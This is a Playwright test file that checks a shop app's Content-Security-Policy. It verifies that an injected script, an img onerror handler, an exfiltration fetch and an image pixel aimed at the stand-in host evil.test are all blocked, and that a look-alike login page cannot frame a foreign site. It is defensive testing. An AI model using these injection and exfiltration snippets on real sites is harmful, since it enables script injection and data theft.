// The web build's own defences: its page carries a Content-Security-Policy naming the shop it was
// built for. A script slipped into the page does not run, nothing is sent to another site, the web
// sheet frames only the shop's pages (and says whose page it shows), and the app itself, with
// everything it loads, stays within the policy. The journeys run a development build, whose
// policy also names the shops it may switch to (HTTPS ones and this machine's); the foreign host
// here is neither.
import assert from 'node:assert/strict';
import type { BrowserContext, Page } from 'playwright-core';
import { tr, type TextKey } from '../../src/i18n';
import { signIn, started } from '../support/app';
import { demoShop, journey } from '../support/fixtures';
import { until } from '../support/waits';

const shop = demoShop();
const uk = (key: TextKey) => tr('uk', key);
const EVIL = 'http://evil.test';

interface Violation {
  directive: string;
  blocked: string;
}

/** Every request that reaches the foreign host. */
async function evilHost(context: BrowserContext): Promise<string[]> {
  const seen: string[] = [];
  await context.route(`${EVIL}/**`, async (route) => {
    seen.push(route.request().url());
    await route.fulfill({
      status: 200,
      contentType: 'text/html',
      body: '<p>evil</p>',
      headers: { 'Access-Control-Allow-Origin': '*' },
    });
  });
  return seen;
}

/** Records what the page's policy refuses, from before the app's first script. */
async function watchViolations(page: Page): Promise<() => Promise<Violation[]>> {
  await page.addInitScript(() => {
    const seen: { directive: string; blocked: string }[] = [];
    (window as unknown as { violations: typeof seen }).violations = seen;
    document.addEventListener('securitypolicyviolation', (event) =>
      seen.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
    );
  });
  return () => page.evaluate(() => [...(window as unknown as { violations: Violation[] }).violations]);
}

journey(
  'the page’s policy names the shop, runs no slipped-in script and sends nothing to another site; the app works within it',
  async ({ page, context, open }) => {
    const seen = await evilHost(context);
    const violations = await watchViolations(page);
    await started(page, open);
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    const shopOrigin = new URL(shop.url).origin;
    assert.ok(policy?.includes("script-src 'self'"), `policy: ${policy}`);
    assert.ok(policy?.includes(`connect-src 'self' ${shopOrigin}`), `policy: ${policy}`);
    assert.ok(policy?.includes(`frame-src ${shopOrigin}`), `policy: ${policy}`);

    // The app at work: the shop's pictures, a product, a sign-in, all within the policy.
    await page.getByRole('tab', { name: uk('catalog') }).click();
    await until(() =>
      page.evaluate(
        (origin) =>
          [...document.images].some(
            (image) => image.src.startsWith(origin) && image.complete && image.naturalWidth > 0,
          ),
        shopOrigin,
      ),
    );
    await signIn(page);
    assert.deepEqual(await violations(), []);

    // A script written into the page, as an injected piece of HTML would be, does not run.
    const ran = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.slippedIn = true';
      document.head.appendChild(script);
      const handler = document.createElement('div');
      handler.innerHTML = '<img src="data:," onerror="window.slippedIn = true">';
      document.body.appendChild(handler);
      await new Promise((resolve) => setTimeout(resolve, 100));
      handler.remove();
      return (window as unknown as { slippedIn?: boolean }).slippedIn === true;
    });
    assert.equal(ran, false);
    // Nor can anything send to another site, by fetch or by a picture.
    const sent = await page.evaluate(async (evil) => {
      const picture = new Image();
      picture.src = `${evil}/pixel?token=1`;
      return fetch(`${evil}/steal`, { method: 'POST', body: 'x' }).then(
        () => 'sent',
        () => 'refused',
      );
    }, EVIL);
    assert.equal(sent, 'refused');
    await until(async () => (await violations()).length >= 4);
    const refused = await violations();
    assert.deepEqual([...new Set(refused.map((violation) => violation.directive))].sort(), [
      'connect-src',
      'img-src',
      'script-src-attr',
      'script-src-elem',
    ]);
    assert.deepEqual(seen, []);
    // The app goes on as before.
    await page.getByRole('tab', { name: uk('home') }).click();
    await page.getByText(uk('heroText'), { exact: true }).waitFor();
  },
);

journey(
  'the web sheet says whose page it shows, and frames nothing but the shop’s pages',
  async ({ page, context, open }) => {
    const seen = await evilHost(context);
    const violations = await watchViolations(page);
    const lookAlike = `<h1>KAVORA-LU</h1><a id="away" href="${EVIL}/login">Увійти</a>`;
    await context.route(/\/seller\.php/, (route) => route.fulfill({ contentType: 'text/html', body: lookAlike }));
    await started(page, open);
    await page.getByRole('tab', { name: uk('account') }).click();
    await page
      .getByRole('button', { name: uk('sellerLogin') })
      .first()
      .click();
    const sheet = page.getByRole('dialog', { name: uk('sellerLogin') });
    const host = sheet.getByTestId('web-host');
    const shopHost = `http://${new URL(shop.url).host}`;
    await until(async () => (await host.innerText()) === shopHost);
    const frame = sheet.frameLocator('iframe');
    await frame.locator('#away').click();
    await until(async () => (await violations()).some((violation) => violation.directive === 'frame-src'));
    assert.deepEqual(seen, []);
    assert.equal(await host.innerText(), shopHost);
  },
);
